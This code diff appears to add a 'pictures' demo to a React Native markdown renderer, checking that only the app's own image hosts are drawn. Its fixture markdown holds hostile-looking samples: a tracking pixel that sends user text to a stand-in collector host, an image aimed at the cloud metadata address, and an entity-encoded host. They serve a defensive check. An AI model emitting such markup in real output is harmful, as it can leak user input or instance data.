@@ -5,6 +5,7 @@ import { useEffect, useState } from 'react';
 import { Pressable, ScrollView, StyleSheet, Text, View } from 'react-native';
 import { SafeAreaProvider } from 'react-native-safe-area-context';
 
+import { getAppImageHosts } from '@/core/media/appImageHosts';
 import { APP_FONTS } from '@/core/theme/fonts';
 import { ImagePreviewProvider, useImagePreview } from '@/hooks/preview';
 import { ToastProvider } from '@/hooks/toast';
@@ -66,6 +67,29 @@ const DEMO_STYLES = `
 // Raw SVG text without "#": the web Image encodes an SVG data address itself.
 const LONG_IMAGE = `data:image/svg+xml;utf8,${'<svg xmlns="http://www.w3.org/2000/svg" width="400" height="1200"><rect width="400" height="600" fill="rgb(22,115,255)"/><rect y="600" width="400" height="600" fill="rgb(255,184,0)"/><text x="200" y="120" font-size="48" text-anchor="middle" fill="white">top</text><text x="200" y="1150" font-size="48" text-anchor="middle" fill="white">bottom</text></svg>'}`;
 const SQUARE_IMAGE = `data:image/svg+xml;utf8,${'<svg xmlns="http://www.w3.org/2000/svg" width="800" height="600"><rect width="800" height="600" fill="rgb(46,125,50)"/><circle cx="400" cy="300" r="200" fill="rgb(200,230,201)"/></svg>'}`;
+
+// Pictures of an answer: the app's own (a data: picture and the API origin's) are drawn, any
+// other shows as a link with its alt text and is never fetched.
+const DOT_IMAGE =
+  'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAABAAAAAQCAIAAACQkWg2AAAAFklEQVR4nGMQK/5PEmIY1TCqYfhqAAB9KYgQH2hRYwAAAABJRU5ErkJggg==';
+const PICTURES = [
+  '### Pictures',
+  '',
+  `Drawn: ![a blue square](${DOT_IMAGE})`,
+  '',
+  'A foreign host: ![tracking pixel](https://collector.example/p.png?c=what%20the%20user%20typed)',
+  '',
+  'A link-local host: <img src="http://169.254.169.254/latest/meta-data/" alt="instance data">',
+  '',
+  'An entity-encoded host: <img src="https://&#99;ollector.example/e.png" alt="encoded">',
+].join('\n');
+const PICTURES_ARABIC = [
+  '### الصور',
+  '',
+  `تُرسم: ![مربع أزرق](${DOT_IMAGE})`,
+  '',
+  'مضيف غريب: ![بكسل تتبع](https://collector.example/p.png)',
+].join('\n');
 
 function useStreamed(text: string, chunk: number, everyMs: number) {
   const [length, setLength] = useState(0);
@@ -155,6 +179,17 @@ function Sample({ sample }: { sample: string }) {
     return <MvMarkdownPro markdown={long} enableTypewriter={false} />;
   }
   if (sample === 'image') return <ImageButtons />;
+  if (sample === 'pictures') {
+    const hosts = getAppImageHosts();
+    return (
+      <View style={styles.buttons}>
+        <MvMarkdownPro markdown={PICTURES} enableTypewriter={false} imageHosts={hosts} />
+        <View style={{ direction: 'rtl' }}>
+          <MvMarkdownPro markdown={PICTURES_ARABIC} enableTypewriter={false} imageHosts={hosts} />
+        </View>
+      </View>
+    );
+  }
   const stopAt = /^\d+$/.test(sample) ? Number(sample) : null;
   return <Streamed stopAt={stopAt} />;
 }
